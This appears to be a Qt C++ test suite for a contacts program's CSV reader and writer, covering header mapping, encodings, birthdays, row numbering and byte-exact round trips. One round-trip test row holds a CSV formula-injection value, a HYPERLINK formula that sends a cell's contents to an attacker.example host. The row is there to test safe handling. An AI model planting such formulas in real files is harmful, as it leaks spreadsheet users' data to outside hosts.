/*
 * Tests CSV import and export of contacts. readCsv takes raw bytes, finds the encoding, delimiter
 * and header row, and maps the column names of common exports to Contact fields. It returns
 * contacts numbered by row and line, together with any problems. writeCsv writes a byte order
 * mark, a fixed header and CR LF rows, either into memory or onto a QIODevice, and csvHeader with
 * appendCsvRow build the same bytes row by row. The describe helpers flatten contacts and problems
 * into text lines, so a failed QCOMPARE shows which field differs.
 */
#include "controls.h"
#include "interchange/csv.h"

#include "interchange/details.h"

#include "core/textcodec.h"
#include "tests/awkwardentries.h"
#include "tests/visible.h"

#include <QBuffer>
#include <QTest>

using namespace interchange;

namespace {

// Every field that is set, one per line, so that a failure shows what differs.
QString describe(const Contact& c) {
    // Lines come in a fixed order and empty text fields are left out. Lists print their types in
    // brackets before the value, so the expected strings in the tests can be written field by
    // field.
    QStringList out;
    auto add = [&out](const char* name, const QString& value) {
        if (!value.isEmpty())
            out << QLatin1StringView(name) + u' ' + visible(value);
    };
    add("fn", c.formattedName);
    // The five parts join as family;given;additional;prefixes;suffixes; when all are empty the
    // join is four semicolons alone, and that case prints nothing.
    const QString n = QStringList{c.familyName, c.givenName, c.additionalNames, c.prefixes, c.suffixes}.join(u';');
    if (n != QStringLiteral(";;;;"))
        out << QStringLiteral("n ") + n;
    for (const Address& a : c.addresses)
        out << QStringLiteral("adr[") + a.types.join(u',') + QStringLiteral("] ") +
                   visible(QStringList{a.poBox, a.extended, a.street, a.city, a.region, a.postalCode, a.country}.join(
                       u';'));
    for (const Phone& p : c.phones)
        out << QStringLiteral("tel[") + p.types.join(u',') + QStringLiteral("] ") + p.number;
    for (const Email& e : c.emails)
        out << QStringLiteral("email[") + e.types.join(u',') + QStringLiteral("] ") + e.address;
    // A birthday without a year shows year 0, as in "bday 0-12-31".
    if (!c.birthday.isNull())
        out << QStringLiteral("bday %1-%2-%3").arg(c.birthday.year).arg(c.birthday.month).arg(c.birthday.day);
    add("org", c.organization);
    add("title", c.title);
    add("note", c.note);
    for (const QString& u : c.urls)
        out << QStringLiteral("url ") + u;
    for (const Field& f : c.others)
        out << QStringLiteral("field ") + f.label + QStringLiteral("=") + visible(f.value);
    // The exact texts are optional: they print whenever they are set, even when set to an empty
    // text.
    if (c.exactName)
        out << QStringLiteral("exactName ") + visible(*c.exactName);
    if (c.exactDetails)
        out << QStringLiteral("exactDetails ") + visible(*c.exactDetails);
    return out.join(u'\n');
}

QString describe(const std::vector<Problem>& problems) {
    QStringList out;
    // Each problem prints as number:line followed by its reason; no problems give the empty string
    // that the tests compare against.
    for (const Problem& p : problems)
        out << QStringLiteral("%1:%2 %3").arg(p.number).arg(p.line).arg(p.reason);
    return out.join(u'\n');
}

QByteArray crlf(QByteArray lines) {
    // Turns every LF into CR LF; a text that already held CR LF would gain a second CR.
    return lines.replace("\n", "\r\n");
}

// UTF-16 LE after its byte order mark.
QByteArray utf16le(const QString& text) {
    // FF FE is the little-endian byte order mark; each QChar is one UTF-16 unit written low byte
    // first, so a character outside the BMP goes out as its two surrogates.
    QByteArray bytes("\xFF\xFE");
    for (const QChar c : text)
        bytes.append(char(c.unicode() & 0xFF)).append(char(c.unicode() >> 8));
    return bytes;
}

// What the details of an entry look like once filled in.
const QString SomeDetails =
    QStringLiteral("\r\nAddress: 1 Main St\r\n\r\nCity: Springfield\r\n\r\nState:\r\n\r\nZip:\r\n\r\n"
                   "Home Phone:\r\n\r\nCell Phone: 555-0100\r\n\r\nWork Phone:\r\n\r\n"
                   "Date of Birth: 03/14/1961\r\n");

// A device that fails once it holds this many bytes, as a full disk does.
class FailDevice : public QBuffer {
public:
    // limit is the device position past which writeData refuses.
    explicit FailDevice(qint64 limit) : m_limit(limit) {}

protected:
    qint64 writeData(const char* data, qint64 len) override {
        // A chunk that would end past the limit is refused whole and nothing of it is written;
        // returning -1 makes QIODevice::write fail, and errorString carries the text that writeCsv
        // must pass on.
        if (pos() + len > m_limit) {
            setErrorString(QStringLiteral("No space left on device"));
            return -1;
        }
        return QBuffer::writeData(data, len);
    }

private:
    qint64 m_limit;
};

} // namespace

class TestCsv : public QObject {
    Q_OBJECT

private slots:
    // One row under the header of a common export, as those programs write it.
    void headers_data() {
        // bytes is the whole file as the program writes it; contact is the describe output
        // expected for its single row.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("contact");

        // In Outlook's row, "0/0/00" for birthday and anniversary means none, and E-mail Type is
        // dropped. Middle Name goes to additional names, Title to prefixes, Job Title to title,
        // Home Street 2 to the extended part and Business Fax to a work fax. Nickname, which has
        // no field, is kept as a field.
        QTest::newRow("Outlook")
            << crlf("First Name,Middle Name,Last Name,Title,Suffix,Nickname,E-mail Address,E-mail Type,"
                    "E-mail 2 Address,Business Phone,Home Phone,Mobile Phone,Business Fax,Pager,Job Title,Company,"
                    "Business Street,Business City,Business State,Business Postal Code,Business Country/Region,"
                    "Home Street,Home Street 2,Home City,Home State,Home Postal Code,Home Country/Region,Birthday,"
                    "Anniversary,Web Page,Notes\n"
                    "Anna,Maria,Smith,Dr.,PhD,Annie,anna@example.com,SMTP,anna@home.example,+1 555 0101,"
                    "555-0102,555-0103,555-0104,555-0105,Engineer,Acme,\"1 Work Way\nFloor 2\",Metropolis,NY,"
                    "10001,USA,12 Home Rd,Apt 3,Smallville,KS,66002,USA,0/0/00,0/0/00,example.com,\"Met at, "
                    "\"\"the\"\" fair\"\n")
            << "n Smith;Anna;Maria;Dr.;PhD\n"
               "adr[work] ;;1 Work Way\\r\\nFloor 2;Metropolis;NY;10001;USA\n"
               "adr[home] ;Apt 3;12 Home Rd;Smallville;KS;66002;USA\n"
               "tel[work] +1 555 0101\ntel[home] 555-0102\ntel[cell] 555-0103\ntel[work,fax] 555-0104\n"
               "tel[pager] 555-0105\n"
               "email[] anna@example.com\nemail[] anna@home.example\n"
               "org Acme\ntitle Engineer\nnote Met at, \"the\" fair\nurl example.com\n"
               "field Nickname=Annie";
        // Google's leading "* " marks a type as preferred, and ":::" splits one cell into two
        // phones. "--03-14" is a birthday without a year, and a Formatted address stands in as the
        // street only when there is no street. Group Membership is kept as a field.
        QTest::newRow("Google")
            << crlf("Name,Given Name,Additional Name,Family Name,Name Prefix,Birthday,Notes,Group Membership,"
                    "E-mail 1 - Type,E-mail 1 - Value,Phone 1 - Type,Phone 1 - Value,Phone 2 - Type,"
                    "Phone 2 - Value,Address 1 - Type,Address 1 - Formatted,Address 1 - Street,Address 1 - City,"
                    "Address 1 - PO Box,Address 1 - Region,Address 1 - Postal Code,Address 1 - Country,"
                    "Address 2 - Type,Address 2 - Formatted,Website 1 - Type,Website 1 - Value\n"
                    "Bob Jones,Bob,,Jones,Mr.,--03-14,,* myContacts,* Home,bob@example.org,* Mobile,"
                    "555-0201 ::: 555-0202,Work Fax,555-0203,Home,\"5 Elm St\nSpringfield\",5 Elm St,Springfield,"
                    ",IL,62701,,Other,PO Box 9 Shelbyville,Blog,bob.example.org\n")
            << "fn Bob Jones\nn Jones;Bob;;Mr.;\n"
               "adr[home] ;;5 Elm St;Springfield;IL;62701;\nadr[other] ;;PO Box 9 Shelbyville;;;;\n"
               "tel[pref,cell] 555-0201\ntel[pref,cell] 555-0202\ntel[work,fax] 555-0203\n"
               "email[pref,home] bob@example.org\nbday 0-3-14\nurl bob.example.org\n"
               "field Group Membership=* myContacts";
        // Thunderbird ends its header and rows with a comma, and splits the birthday.
        QTest::newRow("Thunderbird")
            << crlf("First Name,Last Name,Display Name,Nickname,Primary Email,Secondary Email,Work Phone,Home Phone,"
                    "Fax Number,Pager Number,Mobile Number,Home Address,Home Address 2,Home City,Home State,"
                    "Home ZipCode,Home Country,Work Address,Work City,Job Title,Department,Organization,Web Page 1,"
                    "Birth Year,Birth Month,Birth Day,Custom 1,Notes,\n"
                    "Chloé,Dupont,Chloé Dupont,,chloe@example.fr,,,+33 1 23 45 67 89,,,+33 6 12 34 56 78,"
                    "3 rue Lepic,,Paris,,75018,France,,,,Sales,,,,2,29,likes tea,,\n")
            << "fn Chloé Dupont\nn Dupont;Chloé;;;\nadr[home] ;;3 rue Lepic;Paris;;75018;France\n"
               "tel[home] +33 1 23 45 67 89\ntel[cell] +33 6 12 34 56 78\nemail[] chloe@example.fr\n"
               "bday 0-2-29\nfield Department=Sales\nfield Custom 1=likes tea";
        // With no byte order mark, the single bytes for é, ü, ß and ö must be read as
        // Windows-1252, with the semicolon found as the delimiter. The literal is split after \xDF
        // so that the hex escape does not swallow the following e.
        QTest::newRow("European spreadsheet in Windows-1252")
            << QByteArray("First Name;Last Name;Mobile;E-mail;Street;ZIP Code;City;Country\r\n"
                          "Jos\xE9;M\xFCller;+49 170 1234567;jose@example.de;Stra\xDF"
                          "e 1;50667;K\xF6ln;DE\r\n")
            << "n Müller;José;;;\nadr[home] ;;Straße 1;Köln;;50667;DE\ntel[cell] +49 170 1234567\n"
               "email[] jose@example.de";
        // A mail program's export: UTF-16 with a mark, every field quoted, CR LF.
        QTest::newRow("UTF-16 LE, every field quoted")
            << utf16le(
                   QString::fromUtf8(crlf("\"First Name\",\"Last Name\",\"E-mail Address\",\"Mobile Phone\",\"Notes\"\n"
                                          "\"Zo\xC3\xAB\",\"Doe\",\"zoe@example.com\",\"+1 555 0100\",\"\xE2\x98\x95, "
                                          "\"\"black\"\"\"\n")))
            << "n Doe;Zoë;;;\ntel[cell] +1 555 0100\nemail[] zoe@example.com\nnote ☕, \"black\"";
        // Header names match whatever their case and surrounding spaces, e_mail counts as E-mail,
        // and Company Name and Full Name give org and fn. A lone Zip Code yields a home address
        // that keeps its leading zero.
        QTest::newRow("headers in any case and spacing")
            << QByteArray(" first name ,LAST NAME,e_mail,Zip Code,Cell,Title,Company Name,Full Name\n"
                          "Dana,Lee,dana@example.net,02139,555-0301,CTO,Initech,Dana Q. Lee\n")
            << "fn Dana Q. Lee\nn Lee;Dana;;;\nadr[home] ;;;;;02139;\ntel[cell] 555-0301\n"
               "email[] dana@example.net\norg Initech\ntitle CTO";
        // File As gives fn only when the row has no name.
        QTest::newRow("File As only when there is no name")
            << QByteArray("File As,Company,E-mail\nAcme Support,Acme,help@acme.example\n")
            << "fn Acme Support\nemail[] help@acme.example\norg Acme";
        // A File As of "Last, First" matching the row's own name adds nothing.
        QTest::newRow("File As repeating the name adds nothing")
            << QByteArray("First Name,Last Name,File As\nAnna,Smith,\"Smith, Anna\"\n") << "n Smith;Anna;;;";
        // When two columns map to one single field, the first fills it and the second is kept as a
        // field under its own header.
        QTest::newRow("second value of a single field is kept")
            << QByteArray("Name,Display Name,Notes,Comments\nAnna,Anna S.,one,two\n")
            << "fn Anna\nnote one\nfield Display Name=Anna S.\nfield Comments=two";
        // A Details column is read as our own only beside a Name column; otherwise it is an
        // ordinary field.
        QTest::newRow("Details without Name is someone else's column")
            << QByteArray("First Name,Details\nAnna,likes tea\n") << "n ;Anna;;;\nfield Details=likes tea";
        // The Cell Phone column says 555-0199 while the details say 555-0100, and the column wins.
        // The same happens with the empty Date of Birth column, which leaves no birthday even
        // though the details hold one.
        QTest::newRow("our own export, a cell edited in a spreadsheet")
            << crlf("Name,Address,City,State,Zip,Home Phone,Cell Phone,Work Phone,Date of Birth,E-mail,Details\n"
                    "Anna Smith,1 Main St,Springfield,,,,555-0199,,,anna@example.com,\"") +
                   SomeDetails.toUtf8() + "\"\r\n"
            // The structured name and every field without a column come from the exact details.
            << "fn Anna Smith\nn Smith;Anna;;;\nadr[home] ;;1 Main St;Springfield;;;\ntel[cell] 555-0199\n"
               "email[] anna@example.com\nexactName Anna Smith\nexactDetails " +
                   visible(SomeDetails);
    }
    // Each row must read without problems into exactly one contact numbered 2, since the header is
    // row 1.
    void headers() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, contact);
        const ReadResult read = readCsv(bytes);
        QCOMPARE(describe(read.problems), QString());
        QCOMPARE(read.contacts.size(), std::size_t(1));
        QCOMPARE(describe(read.contacts.front().contact), contact);
        QCOMPARE(read.contacts.front().number, 2);
    }

    void birthdays_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("contact");
        // Typed US dates are month/day/year.
        QTest::newRow("as typed, US") << QByteArray("Name,Birthday\nA,03/14/1961") << "fn A\nbday 1961-3-14";
        QTest::newRow("ISO") << QByteArray("Name,Birthday\nA,1961-03-14") << "fn A\nbday 1961-3-14";
        QTest::newRow("no year") << QByteArray("Name,Birthday\nA,--12-31") << "fn A\nbday 0-12-31";
        QTest::newRow("29 February without a year") << QByteArray("Name,Birthday\nA,--02-29") << "fn A\nbday 0-2-29";
        // A day that no year has is not turned into a date; the text stays under its header.
        QTest::newRow("no such day") << QByteArray("Name,Birthday\nA,--02-30") << "fn A\nfield Birthday=--02-30";
        // Outlook's 0/0/00 means no birthday and leaves nothing behind, not even a field.
        QTest::newRow("Outlook's none") << QByteArray("Name,Birthday\nA,0/0/00") << "fn A";
        // A two-digit year is kept as text rather than given a century.
        QTest::newRow("two-digit year is not guessed")
            << QByteArray("Name,Birthday\nA,3/14/61") << "fn A\nfield Birthday=3/14/61";
        QTest::newRow("in three columns")
            << QByteArray("Name,Birth Year,Birth Month,Birth Day\nA,1961,3,14") << "fn A\nbday 1961-3-14";
        // Without a year, 29 February is accepted.
        QTest::newRow("in three columns, no year")
            << QByteArray("Name,Birth Year,Birth Month,Birth Day\nA,,2,29") << "fn A\nbday 0-2-29";
        // 1961 is not a leap year, so the three parts stay as three fields.
        QTest::newRow("in three columns, no such day")
            << QByteArray("Name,Birth Year,Birth Month,Birth Day\nA,1961,2,29")
            << "fn A\nfield Birth Year=1961\nfield Birth Month=2\nfield Birth Day=29";
    }
    void birthdays() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, contact);
        const ReadResult read = readCsv(bytes);
        QCOMPARE(read.contacts.size(), std::size_t(1));
        QCOMPARE(describe(read.contacts.front().contact), contact);
    }

    // Which rows become contacts, where they stood, and what a file without a usable header gives.
    void rows_data() {
        // contacts lists each contact as number:line and then its describe lines; problems is the
        // describe of the problem list.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("contacts");
        QTest::addColumn<QString>("problems");
        // A short row leaves columns empty, while cells past the header are named Column plus
        // their 1-based position; the empty fourth cell is dropped.
        QTest::newRow("ragged rows") << QByteArray("Name,E-mail\nA\nB,b@x,extra,,more\n")
                                     << "2:2 fn A\n3:3 fn B\nemail[] b@x\n"
                                        "field Column 3=extra\nfield Column 5=more"
                                     << "";
        QTest::newRow("empty rows skipped, numbers are rows and lines")
            << QByteArray("Name,Notes\n,\n\n\"C\",\"two\nlines\"\nD,\n") << "4:4 fn C\nnote two\\nlines\n5:6 fn D"
            << "";
        // A cell holding one space is a value, not an empty row.
        QTest::newRow("spaces are a value") << QByteArray("Name\n \n") << "2:2 fn  "
                                            << "";
        // An empty header cell names its column by position, here Column 2.
        QTest::newRow("empty header column") << QByteArray("Name,,x\nA,b,\n") << "2:2 fn A\nfield Column 2=b"
                                             << "";
        QTest::newRow("unclosed quote refuses its row only")
            << QByteArray("Name,Notes\nA,\"x\nB,y\n") << "3:3 fn B\nnote y"
            << "2:2 row 2: the quote opened on line 2 is never closed (a quote inside a quoted field is written twice)";
        // With no known header name the first row is not taken as a header, and no contact is
        // read.
        QTest::newRow("no known column") << QByteArray("Anna,555-0100\nBob,555-0101\n") << ""
                                         << "1:1 row 1: none of its columns is one we know (such as Name, First "
                                            "Name, E-mail Address): the first row must name the columns";
        // A byte order mark followed by one line break counts as no rows and is reported at 0:0.
        QTest::newRow("empty file") << QByteArray("\xEF\xBB\xBF\r\n") << ""
                                    << "0:0 the file holds no rows, not even a header";
        // When the header row itself cannot be read, the following rows are refused with it.
        QTest::newRow("header lost") << QByteArray("\"Name\nA\n") << ""
                                     << "1:1 row 1: the quote opened on line 1 is never closed (a quote inside a "
                                        "quoted field is written twice)\n"
                                        "1:1 row 1: the header row could not be read, so no row is";
    }
    // The number:line prefix goes only before the first line of each contact's description.
    void rows() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, contacts);
        QFETCH(QString, problems);
        const ReadResult read = readCsv(bytes);
        QStringList out;
        for (const ReadContact& c : read.contacts)
            out << QStringLiteral("%1:%2 ").arg(c.number).arg(c.line) + describe(c.contact);
        QCOMPARE(out.join(u'\n'), contacts);
        QCOMPARE(describe(read.problems), problems);
    }

    // Lines before the header are passed over when a later line names columns we know, and said.
    void linesBeforeHeader_data() {
        // linesBefore is the count that readCsv reports in CsvFileInfo for the lines it passed
        // over above the header.
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("contacts");
        QTest::addColumn<int>("linesBefore");
        // A professional network's connections export: a note, a quoted sentence, a blank line.
        QTest::newRow("a note, a quoted sentence and a blank line")
            << crlf("Notes:\n\"When exporting your connection data, you may notice that some of the email "
                    "addresses are missing. You will only see email addresses for connections who have allowed "
                    "their connections to see or download their email address.\"\n\n"
                    "First Name,Last Name,URL,Email Address,Company,Position,Connected On\n"
                    "Anna,Smith,https://www.example.com/in/anna-smith-0a1b2c,,Acme,Engineer,14 Mar 2024\n"
                    "Bo,Li,https://www.example.com/in/bo-li,bo@example.com,,,02 Jan 2023\n")
            << "5:5 n Smith;Anna;;;\norg Acme\nurl https://www.example.com/in/anna-smith-0a1b2c\n"
               "field Position=Engineer\nfield Connected On=14 Mar 2024\n"
               "6:6 n Li;Bo;;;\nemail[] bo@example.com\nurl https://www.example.com/in/bo-li\n"
               "field Connected On=02 Jan 2023"
            << 3;
        // The delimiter is the header's, not the title's.
        QTest::newRow("a title with commas above semicolons")
            << crlf("My contacts, exported 14.03.2024, 1 entry\nName;E-mail;Notes\nAnn;ann@example.com;a, b\n")
            << "3:3 fn Ann\nemail[] ann@example.com\nnote a, b" << 1;
        // A header naming Name alone is enough, so later lines starting with other known names,
        // such as Notes and Company, are read as data.
        QTest::newRow("a header of one known column")
            << QByteArray("Name,Custom\nNotes,x\nCompany,y\n")
            << "2:2 fn Notes\nfield Custom=x\n3:3 fn Company\nfield Custom=y" << 0;
        // A line of known names inside an open quote belongs to that field and is not a new
        // header.
        QTest::newRow("a header-like line inside a quoted field")
            << QByteArray("Name,Custom\nAnn,\"x\nFirst Name,Last Name\n\"\n")
            << "2:2 fn Ann\nfield Custom=x\\nFirst Name,Last Name\\n"
            << 0;
    }
    void linesBeforeHeader() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, contacts);
        QFETCH(int, linesBefore);
        CsvFileInfo info;
        // The second argument is left default-constructed, and info is filled through the pointer.
        const ReadResult read = readCsv(bytes, {}, &info);
        QStringList out;
        for (const ReadContact& c : read.contacts)
            out << QStringLiteral("%1:%2 ").arg(c.number).arg(c.line) + describe(c.contact);
        QCOMPARE(out.join(u'\n'), contacts);
        QCOMPARE(describe(read.problems), QString());
        QCOMPARE(info.linesBeforeHeader, linesBefore);
    }

    void writer_data() {
        QTest::addColumn<QString>("delimiter");
        QTest::addColumn<QByteArray>("bytes");
        // Output starts with a UTF-8 byte order mark and a fixed header. A cell is quoted when it
        // holds the delimiter or a line break, so here "Smith, Anna" and "Mae,Lou" are quoted and
        // "1 Main St; Apt 2" is not, the reverse of the semicolon row.
        QTest::newRow("comma")
            << ","
            << QByteArray("\xEF\xBB\xBFName,Title,First Name,Middle Name,Last Name,Suffix,Address,City,State,Zip,"
                          "Home Phone,Cell Phone,Work Phone,Date of Birth,E-mail,Details\r\n"
                          "\"Smith, Anna\",Dr.,Anna,\"Mae,Lou\",Smith,,1 Main St; Apt 2,Springfield,IL,62701,555-0100,"
                          "+1 555 0101,,03/14/1961,anna@example.com,\"\r\nAddress: 1 Main St; Apt 2\r\n\"\r\n"
                          "'-Bob-,,,,,,9 Work Rd,Metropolis,,,,,555-0200,12/31,,\r\n");
        QTest::newRow("semicolon")
            << ";"
            << QByteArray("\xEF\xBB\xBFName;Title;First Name;Middle Name;Last Name;Suffix;Address;City;State;Zip;"
                          "Home Phone;Cell Phone;Work Phone;Date of Birth;E-mail;Details\r\n"
                          "Smith, Anna;Dr.;Anna;Mae,Lou;Smith;;\"1 Main St; Apt 2\";Springfield;IL;62701;555-0100;"
                          "+1 555 0101;;03/14/1961;anna@example.com;\"\r\nAddress: 1 Main St; Apt 2\r\n\"\r\n"
                          "'-Bob-;;;;;;9 Work Rd;Metropolis;;;;;555-0200;12/31;;\r\n");
    }
    void writer() {
        QFETCH(QString, delimiter);
        QFETCH(QByteArray, bytes);
        Contact anna;
        anna.formattedName = QStringLiteral("Anna Smith");
        anna.exactName = QStringLiteral("Smith, Anna");
        anna.exactDetails = QStringLiteral("\r\nAddress: 1 Main St; Apt 2\r\n");
        anna.prefixes = QStringLiteral("Dr.");
        anna.givenName = QStringLiteral("Anna");
        anna.additionalNames = QStringLiteral("Mae,Lou");
        anna.familyName = QStringLiteral("Smith");
        anna.addresses = {{{}, {}, "9 Work Rd", "Metropolis", {}, {}, {}, {"work"}},
                          {{}, {}, "1 Main St; Apt 2", "Springfield", "IL", "62701", "USA", {"home"}}};
        anna.phones = {{"555-0109", {"work", "fax"}}, {"+1 555 0101", {"cell"}}, {"555-0100", {"home"}}};
        anna.emails = {{"anna@example.com", {}}, {"a@example.org", {"home"}}};
        anna.birthday = {1961, 3, 14};
        // Bob has no exactName, so his formattedName fills Name, with an apostrophe written before
        // its leading minus. His only address, a work one, is written, his work phone fills Work
        // Phone, and his year-0 birthday is written as 12/31.
        Contact bob;
        bob.formattedName = QStringLiteral("-Bob-");
        bob.addresses = {{{}, {}, "9 Work Rd", "Metropolis", {}, {}, {}, {"work"}}};
        bob.phones = {{"555-0200", {"work"}}};
        bob.birthday = {0, 12, 31};
        // delimiter.front() passes the one QChar of the data column.
        QCOMPARE(writeCsv({anna, bob}, delimiter.front()), bytes);
    }

    // A device takes the export in chunks: the same bytes as in memory, and a failed write is reported.
    void intoDevice() {
        Contact c;
        c.exactName = QStringLiteral("Anna Smith");
        c.exactDetails = SomeDetails;
        c.phones = {{"555-0100", {"home"}}};
        const std::vector<Contact> contacts(3000, c);
        const QByteArray expected = writeCsv(contacts, u';');
        // Keeps the export above 384 KiB, so writing onto the device is tested on a large output
        // and not a few rows.
        QVERIFY(expected.size() > 3 * 128 * 1024);
        QBuffer buffer;
        buffer.open(QIODevice::WriteOnly);
        // Result<> reports ok() and, on failure, an error text.
        const Result<> written = writeCsv(buffer, contacts, u';');
        QVERIFY2(written.ok(), qPrintable(written.error()));
        QCOMPARE(buffer.data(), expected);

        // 200000 bytes is less than the export, so some write must fail and writeCsv must return
        // the device's error string; this call uses the default delimiter.
        FailDevice full(200000);
        full.open(QIODevice::WriteOnly);
        QCOMPARE(writeCsv(full, contacts).error(), QStringLiteral("No space left on device"));
    }

    // Whatever an entry's name and details hold comes back byte for byte through our own export.
    void exactTextsRoundTrip_data() {
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("details");
        QByteArray all(256, Qt::Uninitialized);
        for (int b = 0; b < 256; ++b)
            all[b] = char(b);
        // Decoding every byte value as Windows-1252 gives every character, per the row name, that
        // the data file can hold.
        const QString every = textcodec::decodeWindows1252(all);
        QTest::newRow("template") << "Anna Smith" << SomeDetails;
        QTest::newRow("every character the data file has") << every << every;
        // Lone CR, lone LF, CR LF and runs of them, at the ends and in the middle, must all come
        // back as they were.
        QTest::newRow("line breaks of every kind") << "a\rb"
                                                   << "\r\n\r\n x\ry\nz\r\n\n\r";
        QTest::newRow("quotes and delimiters") << "\"Smith\", \"Anna\""
                                               << "a,b;c\td\"\"";
        QTest::newRow("spaces at the ends") << " Anna "
                                            << " \r\n ";
        QTest::newRow("NUL and C1 controls")
            << QString(QChar(0)) + "x" << QString("\x01\u0081\u008D\u008F\u0090\u009D") + QChar(0);
        // Texts that start with =, +, - or @ must come back without anything added, on later
        // Details lines too.
        QTest::newRow("formula characters") << "=SUM(A1)"
                                            << "+1 555\r\n-Anna-\r\n@home";
        // A name from a received card; texts that really start with apostrophes.
        QTest::newRow("formulas and apostrophes") << "=HYPERLINK(\"http://attacker.example/?x=\"&A2,\"Open\")"
                                                  << "'=1+2\r\n''-x\r\n'";
        // A name that starts with apostrophes and then @ must come back with exactly those
        // apostrophes.
        QTest::newRow("a name of apostrophes before a formula") << "''@x"
                                                                << "-Anna-";
        // An empty text must come back as a set but empty optional, not as one that is unset.
        QTest::newRow("empty details") << "Anna"
                                       << "";
        QTest::newRow("empty name") << ""
                                    << "x";
        // A text equal to our own header line must not be taken for a header when it is read back.
        QTest::newRow("our own header as a text")
            << "Name"
            << "Name,Address,City,State,Zip,Home Phone,Cell Phone,Work Phone,Date of Birth,E-mail,Details";
        // "0/0/00" in the name or details must not be mistaken for the no-birthday marker and
        // dropped.
        QTest::newRow("spreadsheet's no-birthday in the details") << "0/0/00"
                                                                  << "Date of Birth: 0/0/00";
    }
    void exactTextsRoundTrip() {
        QFETCH(QString, name);
        QFETCH(QString, details);
        Contact c;
        c.formattedName = name;
        c.exactName = name;
        c.exactDetails = details;
        // Every row is written with comma, semicolon and tab. Two identical contacts are written
        // so that the row after an awkward text must come back as well.
        for (const QChar delimiter : {u',', u';', u'\t'}) {
            const ReadResult read = readCsv(writeCsv({c, c}, delimiter));
            QCOMPARE(describe(read.problems), QString());
            QCOMPARE(read.contacts.size(), std::size_t(2));
            for (const ReadContact& r : read.contacts) {
                // Controls are written as spaces, the rest as it is.
                QCOMPARE(r.contact.exactName, std::optional<QString>(withControlsAsSpaces(name)));
                QCOMPARE(r.contact.exactDetails, std::optional<QString>(withControlsAsSpaces(details)));
                QCOMPARE(r.contact.formattedName, withControlsAsSpaces(name));
            }
        }
    }

    // Awkward entries exported row by row, as the command line does, and imported again come back
    // byte for byte.
    void awkwardEntriesRoundTrip() {
        // 3000 generated entries are converted with fromEntry, then compared after toEntry by Name
        // and Display, with controls as spaces.
        const std::vector<Entry> entries = awkwardEntries(3000);
        std::vector<Contact> contacts;
        for (const Entry& e : entries)
            contacts.push_back(fromEntry(e));
        for (const QChar delimiter : {u',', u';', u'\t'}) {
            // A header followed by one appended row per contact must equal writeCsv byte for byte.
            QByteArray written = csvHeader(delimiter);
            for (const Contact& c : contacts)
                appendCsvRow(written, c, delimiter);
            QCOMPARE(written, writeCsv(contacts, delimiter));
            const ReadResult read = readCsv(written);
            QCOMPARE(describe(read.problems), QString());
            QCOMPARE(read.contacts.size(), entries.size());
            for (std::size_t i = 0; i < entries.size(); ++i) {
                const Entry back = toEntry(read.contacts[i].contact);
                QCOMPARE(back.Name, withControlsAsSpaces(entries[i].Name));
                QCOMPARE(back.Display, withControlsAsSpaces(entries[i].Display));
            }
        }
    }

    // The columns beside Name and Details read back as what was written, so that a file exported and
    // imported again has nothing that looks changed.
    void columnsReadBackAsWritten() {
        // Each value starts with or holds something the writer may quote or guard: a leading space
        // and line break, the delimiter, =, a leading zero, a leading minus, quotes.
        Contact c;
        c.exactName = QStringLiteral("Anna");
        c.givenName = QStringLiteral("Anna");
        c.exactDetails = SomeDetails;
        c.addresses = {{{}, {}, " 1 Main St\r\nBack door ", "Spring;field", "=IL", "0627", {}, {"home"}}};
        c.phones = {{"-555-0100", {"home"}}, {"\"555\" 0101", {"cell"}}, {"+1 555 0102 ext 3", {"work"}}};
        c.emails = {{"anna@example.com", {}}};
        c.birthday = {1961, 3, 14};
        // The three birthdays are a full date, no year, and none at all with the text kept under
        // Date of Birth.
        Contact noYear = c;
        noYear.birthday = {0, 2, 29};
        Contact unreadableDate = c;
        unreadableDate.birthday = {};
        unreadableDate.others = {{"Date of Birth", "in May"}};
        for (const QChar delimiter : {u',', u';'}) {
            const QByteArray written = writeCsv({c, noYear, unreadableDate}, delimiter);
            const ReadResult read = readCsv(written);
            QCOMPARE(read.contacts.size(), std::size_t(3));
            std::vector<Contact> again;
            for (const ReadContact& r : read.contacts)
                again.push_back(r.contact);
            // Writing what was read must give the same bytes, so whatever the writer puts before a
            // value is taken off again on reading.
            QCOMPARE(writeCsv(again, delimiter), written);
        }
    }
};

// Runs the test class without creating a GUI application.
QTEST_GUILESS_MAIN(TestCsv)
#include "tst_csv.moc"
